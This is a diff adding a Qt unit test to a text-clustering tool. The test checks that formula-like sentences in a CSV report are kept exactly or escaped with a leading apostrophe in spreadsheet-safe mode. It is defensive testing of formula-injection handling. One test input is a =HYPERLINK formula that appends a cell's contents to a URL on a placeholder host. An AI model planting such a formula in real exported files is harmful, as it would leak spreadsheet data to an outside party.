@@ -88,6 +88,7 @@ private slots:
     void tfidf_splits_by_topic_and_says_what_each_is_about();
     void report_rows_say_where_each_sentence_came_from();
     void an_earlier_run_is_removed_and_nothing_else();
+    void formula_texts_are_kept_or_made_safe_for_spreadsheets();
 };
 
 void ClusterReportTest::tfidf_splits_by_topic_and_says_what_each_is_about()
@@ -289,6 +290,42 @@ void ClusterReportTest::an_earlier_run_is_removed_and_nothing_else()
     const Run reportOnly = cluster(settings);
     QCOMPARE(reportOnly.failures.size(), 1);
     QVERIFY(QFileInfo(own).isDir());
+}
+
+// Sentences that begin like a formula stay as written in the report (pandas
+// must read them back exactly); a report asked to be spreadsheet-safe gives
+// them a leading apostrophe, and leaves numbers alone.
+void ClusterReportTest::formula_texts_are_kept_or_made_safe_for_spreadsheets()
+{
+    const QStringList formulas{"=HYPERLINK(\"http://example.invalid/?x=\"&A1, \"cells\")",
+                               "+cells grew in the dish today.", "-cells grew in the dish too.",
+                               "@cells grew in the warm dish."};
+    QTemporaryDir dir;
+    writeFile(dir.filePath("src/formulas.txt"), formulas.join("\n\n").toUtf8());
+    writeFile(dir.filePath("src/plain.txt"), kSky);
+    for (const bool safe : {false, true}) {
+        ClusterFiles::Settings settings;
+        settings.source_folder_path = dir.filePath("src");
+        settings.no_of_clusters = 2;
+        settings.report_folder_path =
+            dir.filePath(safe ? QStringLiteral("safe") : QStringLiteral("exact"));
+        settings.spreadsheet_safe = safe;
+        const Run run = cluster(settings);
+        QVERIFY2(run.failures.isEmpty(), qPrintable(run.failures.join('\n')));
+        QStringList texts;
+        bool negative = false;
+        for (const auto &row : table(settings.report_folder_path + "/sentences.csv")) {
+            texts << row.value("text");
+            negative = negative || row.value("x").startsWith('-');
+        }
+        for (const QString &formula : formulas) {
+            QVERIFY2(texts.contains(safe ? "'" + formula : formula), qPrintable(formula));
+        }
+        QVERIFY(negative); // a coordinate below zero stays a number
+        const QJsonObject record =
+            QJsonDocument::fromJson(readBytes(settings.report_folder_path + "/run.json")).object();
+        QCOMPARE(record.value("settings").toObject().value("spreadsheet_safe").toBool(), safe);
+    }
 }
 
 QTEST_GUILESS_MAIN(ClusterReportTest)
